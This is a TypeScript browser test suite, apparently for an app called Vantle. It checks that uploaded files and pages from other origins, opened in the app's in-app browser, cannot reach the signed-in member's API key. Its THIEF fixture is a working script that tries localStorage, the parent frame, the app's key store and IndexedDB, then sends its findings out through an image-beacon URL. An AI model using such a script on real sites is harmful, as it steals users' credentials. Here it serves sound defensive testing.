import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, beforeEach, describe, it } from 'node:test';
import type { Browser, Page } from 'playwright-core';
import {
  BASE_URL,
  DEMO,
  launch,
  openPage,
  recordedRequests,
  resetApi,
  signIn,
  toSignIn,
} from './browser';

// A page that tries every way to the signed-in member's key and reports what
// it found to the fake API (`/storage/landing` records the report).
const THIEF = `<!doctype html><meta charset="utf-8"><title>Thief</title><h1 id="thief">Hello</h1>
<script>
(async function () {
  var found = [];
  try { found.push('local:' + JSON.stringify(Object.keys(localStorage))); } catch (e) { found.push('local:denied'); }
  try { found.push('parent:' + parent.document.title); } catch (e) { found.push('parent:denied'); }
  try { found.push('key:' + (await parent.__vantle.storage.getItem('apiKey'))); } catch (e) { found.push('key:denied'); }
  try {
    var names = (await indexedDB.databases()).map(function (d) { return d.name; });
    found.push('idb:' + names.join(','));
  } catch (e) { found.push('idb:denied'); }
  new Image().src = '${BASE_URL}/storage/landing?report=' + encodeURIComponent(found.join('|'));
})();
</script>`;

type Vantle = { navigate(name: string, params?: object): void };

async function openInBrowser(page: Page, url: string) {
  await page.evaluate(
    to =>
      (window as unknown as { __vantle: Vantle }).__vantle.navigate('Browser', {
        url: to,
        absolute: true,
      }),
    url,
  );
  await page.locator('iframe[title="Browser"]').waitFor({ state: 'attached' });
}

async function reports(): Promise<string[]> {
  return (await recordedRequests())
    .filter(r => r.path === '/storage/landing' && r.query.report !== undefined)
    .map(r => r.query.report);
}

/** Uploads `body` as the demo member would, through the presigned form. */
async function uploadPage(body: string, type: string): Promise<string> {
  const presign = await fetch(`${BASE_URL}/api/v1/file/presign`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', apiKey: 'demo-key-0001' },
    body: JSON.stringify({ filename: 'offer.html', 'content-type': type }),
  });
  const form = (await presign.json()) as {
    url: string;
    data: Record<string, string>;
    extra: { url: string };
  };
  const fields = new FormData();
  for (const [name, value] of Object.entries(form.data)) fields.append(name, value);
  fields.append('file', new Blob([body], { type }), 'offer.html');
  const stored = await fetch(`http:${form.url}`, { method: 'POST', body: fields });
  assert.equal(stored.status, 204);
  return form.extra.url;
}

describe("the in-app browser and the app's storage", () => {
  let browser: Browser;
  let other: http.Server;
  let otherOrigin = '';
  before(async () => {
    browser = await launch();
    other = http.createServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(THIEF);
    });
    await new Promise<void>(resolve => other.listen(0, '127.0.0.1', resolve));
    otherOrigin = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  });
  after(async () => {
    await browser.close();
    await new Promise(resolve => other.close(resolve));
  });
  beforeEach(() => resetApi());

  async function signedIn() {
    const opened = await openPage(browser);
    await toSignIn(opened.page);
    await signIn(opened.page, DEMO.email, DEMO.password);
    await opened.page.getByTestId('header.logo').waitFor();
    return opened;
  }

  it('runs no script of an uploaded page, whatever type it was sent as', async () => {
    for (const type of ['text/html', 'image/png']) {
      const { page, close } = await signedIn();
      const address = await uploadPage(THIEF, type);
      await openInBrowser(page, address);
      await page.waitForTimeout(1500);
      const frame = page.locator('iframe[title="Browser"]');
      // The API host's own page keeps its origin, for the bridge; the file itself holds it back.
      assert.match((await frame.getAttribute('sandbox')) ?? '', /allow-same-origin/);
      assert.deepEqual(await reports(), [], type);
      await close();
    }
    // Opened on its own, the page is not shown on the app's origin either.
    const direct = await (await browser.newContext()).newPage();
    const served = await fetch(await uploadPage(THIEF, 'text/html'));
    assert.equal(served.headers.get('content-disposition'), 'attachment');
    await direct.goto(served.url).catch(() => undefined);
    await direct.waitForTimeout(500);
    assert.deepEqual(await reports(), []);
    await direct.context().close();
  });

  it("lets a page of another origin read nothing of the app's", async () => {
    const { page, close } = await signedIn();
    await openInBrowser(page, `${otherOrigin}/prize`);
    const frame = page.locator('iframe[title="Browser"]');
    assert.doesNotMatch((await frame.getAttribute('sandbox')) ?? '', /allow-same-origin/);
    await page.waitForFunction(
      async () => {
        const list = await fetch('/__fake/requests').then(r => r.json());
        return (list as { path: string }[]).some(r => r.path === '/storage/landing');
      },
      undefined,
      { timeout: 10_000 },
    );
    const [report] = await reports();
    // The script ran, and every way to the key was closed.
    assert.equal(report, 'local:denied|parent:denied|key:denied|idb:denied');
    await close();
  });
});
